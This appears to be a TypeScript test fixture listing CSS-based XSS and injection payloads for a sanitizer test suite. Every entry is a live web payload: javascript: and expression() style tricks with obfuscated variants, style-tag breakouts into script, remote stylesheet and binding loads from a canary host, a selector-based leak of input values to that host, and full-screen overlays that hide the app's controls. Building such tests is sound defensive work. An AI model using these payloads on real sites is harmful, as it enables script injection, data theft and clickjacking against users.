import { CANARY, OWN_IMAGE, payloads } from './types';

/** Style that runs code, loads from outside, reads the page or covers the app's own controls. */
export const CSS = payloads('CSS tricks', [
  '<div style="background:url(javascript:alert(\'css-url\'))">x</div>',
  '<div style="background-image:url(&quot;javascript:alert(\'css-quoted\')&quot;)">x</div>',
  '<div style="background:url(\'j&#97;vascript:alert(1)\')">x</div>',
  '<div style="width: expression(alert(\'expression\'))">x</div>',
  '<div style="x:\\65xpression(alert(\'escaped-expression\'))">x</div>',
  '<div style="x:exp/**/ression(alert(\'comment-expression\'))">x</div>',
  `<div style="behavior: url(${CANARY}/x.htc)">x</div>`,
  `<div style="-moz-binding: url(${CANARY}/x.xml#xss)">x</div>`,
  '<div style="list-style-image:url(data:text/html,<script>alert(\'list\')</script>)"><li>x</li></div>',
  '<div style="content:url(data:image/svg+xml,<svg onload=alert(\'content\')>)">x</div>',
  `<style>@import url(${CANARY}/import.css);</style>`,
  `<style>body{background:url(${CANARY}/body.png)}</style>`,
  `<style>input[value^="a"]{background:url(${CANARY}/leak?a)}</style><input value="abc">`,
  '<style>*{animation:a 1s}</style><div onanimationstart="alert(\'style-anim\')">x</div>',
  `<link rel="stylesheet" href="data:text/css,*{background:url(${CANARY}/data-css)}">`,
  "<div style=\"font-family:'</style><img src=x onerror=alert('font')>'\">x</div>",
  '<p style="color:red;}</style><script>alert(\'close-style\')</script>">x</p>',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.5)" onclick="alert(\'overlay\')">overlay</div>',
  '<div style="position:absolute;top:-200px;left:0;width:100vw;height:300vh;z-index:99999">cover</div>',
  '<a href="#" style="display:block;position:fixed;top:0;left:0;right:0;height:80px;z-index:99999;background:#fff">返回</a>',
  {
    html: `<img src="${OWN_IMAGE}" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999">`,
    image: OWN_IMAGE,
  },
  { html: `<img style="background:url(javascript:alert(1))" src="${OWN_IMAGE}">`, image: OWN_IMAGE },
  '<div style="transform:translateY(-300px) scale(10);transform-origin:top">zoom</div>',
]);
